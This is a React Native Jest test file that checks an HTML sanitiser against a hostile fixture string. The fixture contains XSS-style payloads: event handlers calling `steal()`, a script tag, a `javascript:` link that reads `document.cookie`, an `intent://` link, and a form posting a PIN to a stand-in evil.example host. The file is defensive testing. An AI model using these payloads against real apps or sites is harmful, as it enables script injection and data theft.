/*
 * Renders `HtmlView` with one text full of unwanted markup and looks at what reaches the screen,
 * the picture sources and `Linking.openURL`. The real renderer and sanitiser run together here, so
 * the tests cover their wiring as well as the rules.
 */
import { fireEvent, render, screen, waitFor } from '@testing-library/react-native';
import React from 'react';
import { Image, Linking } from 'react-native';

import { HtmlView } from './HtmlView';

/**
 * The upper-case marker words name the element they sit in, so a leak shows where it came from.
 * `marquee` is on neither list of the sanitiser: its tag is replaced but its text must stay.
 */
const HOSTILE = `
  <h2 onclick="steal()">Summer drinks</h2>
  <p style="color:#000" onmouseover="steal()">Join us on <b>Friday</b>.</p>
  <script>globalThis.pwned = true; document.write('SCRIPT-RAN')</script>
  <style>p { display: none } .x:after { content: 'STYLE-TEXT' }</style>
  <iframe src="https://evil.example/frame">IFRAME-TEXT</iframe>
  <object data="x.swf">OBJECT-TEXT</object><embed src="x.swf">
  <form action="https://evil.example/collect"><input name="pin" value="FORM-TEXT"><button>FORM-BUTTON</button></form>
  <p><a href="javascript:alert(document.cookie)">Script link</a>
     <a href="intent://evil#Intent;end">Intent link</a>
     <a href="https://www.corvella.be/events" onclick="steal()">Web link</a>
     <a href="mailto:events@corvella.be">Mail link</a></p>
  <img src="data:image/png;base64,AAAA" alt="data picture">
  <img src="https://cdn.corvella.be/summer.jpg" onerror="steal()" alt="summer">
  <marquee>Scrolling text</marquee>
`;

let openURL: jest.SpyInstance;
beforeEach(() => {
  // Linking.openURL is a mock already; clear what earlier tests recorded.
  openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  openURL.mockClear();
});
afterEach(() => jest.restoreAllMocks());

describe('HtmlView with a hostile text', () => {
  it('renders the text but nothing of scripts, styles, frames, objects or forms', () => {
    render(<HtmlView html={HOSTILE} />);
    expect(screen.getByText('Summer drinks')).toBeTruthy();
    expect(screen.getByText('Friday')).toBeTruthy();
    expect(screen.getByText('Scrolling text')).toBeTruthy();
    // A pattern also finds a marker merged into a neighbouring text, which an exact string would
    // miss. `/FORM-/` covers both the field's value and the button's label.
    for (const hidden of [/SCRIPT-RAN/, /pwned/, /STYLE-TEXT/, /IFRAME-TEXT/, /OBJECT-TEXT/, /FORM-/]) {
      expect(screen.queryByText(hidden)).toBeNull();
    }
    expect((globalThis as { pwned?: boolean }).pwned).toBeUndefined();
  });

  it('loads only web pictures', async () => {
    render(<HtmlView html={HOSTILE} />);
    await waitFor(() => expect(screen.UNSAFE_queryAllByType(Image).length).toBeGreaterThan(0));
    const sources = screen.UNSAFE_queryAllByType(Image).map((image) => JSON.stringify(image.props.source));
    // The `data:` check below would also hold for an empty list, so the web picture has to be
    // found as well.
    expect(sources.some((source) => source.includes('https://cdn.corvella.be/summer.jpg'))).toBe(true);
    expect(sources.some((source) => source.includes('data:'))).toBe(false);
  });

  it('opens web and mail links through the address guard and no other scheme', () => {
    render(<HtmlView html={HOSTILE} />);
    fireEvent.press(screen.getByText('Script link'));
    fireEvent.press(screen.getByText('Intent link'));
    // Must come before the next two presses, because the spy collects calls over the whole test.
    expect(openURL).not.toHaveBeenCalled();
    fireEvent.press(screen.getByText('Web link'));
    fireEvent.press(screen.getByText('Mail link'));
    // Comparing the whole call list also rules out a second opening by one press.
    expect(openURL.mock.calls).toEqual([['https://www.corvella.be/events'], ['mailto:events@corvella.be']]);
  });

  it('draws nothing for a missing text', () => {
    expect(render(<HtmlView html={undefined} />).toJSON()).toBeNull();
  });
});
